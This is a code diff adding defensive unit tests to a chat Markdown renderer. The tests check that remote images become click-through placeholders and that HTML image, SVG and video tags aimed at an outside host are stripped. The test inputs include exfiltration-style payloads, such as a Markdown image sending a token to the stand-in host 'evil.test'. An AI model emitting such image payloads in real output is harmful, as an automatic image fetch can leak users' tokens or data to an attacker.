@@ -75,6 +75,23 @@ describe('Markdown', () => {
     expect(box.querySelector(selector)).toBeNull();
   });
 
+  it('keeps a remote Markdown image behind a placeholder link, which opens it outside, and shows an image the text carries', () => {
+    const box = dom(renderChatMarkdown('![leak](https://evil.test/leak?token=abc) and ![dot](data:image/png;base64,iVBORw0KGgo=)'));
+    const placeholder = box.querySelector('a.remote-image');
+    expect(placeholder?.textContent).toBe('加载远程图片');
+    expect(placeholder?.getAttribute('href')).toBe('https://evil.test/leak?token=abc');
+    expect([...box.querySelectorAll('img')].map((img) => img.getAttribute('src'))).toEqual(['data:image/png;base64,iVBORw0KGgo=']);
+  });
+
+  it.each([
+    ['a raw image', '<img src="https://evil.test/a.png" srcset="https://evil.test/b.png 2x" alt="x">'],
+    ['an SVG image', '<svg><image href="https://evil.test/a.png"></image><use href="https://evil.test/s.svg#x"></use></svg>'],
+    ['a video poster and source', '<video poster="https://evil.test/p.png"><source src="https://evil.test/v.mp4"></video>'],
+  ])('leaves %s of outside HTML nothing to fetch', (_name, text) => {
+    const html = renderChatMarkdown(text);
+    expect(html).not.toContain('evil.test');
+  });
+
   it('renders nothing for empty or non-text content', () => {
     expect([renderChatMarkdown(''), renderChatMarkdown(null), renderChatMarkdown(42)]).toEqual(['', '', '']);
   });
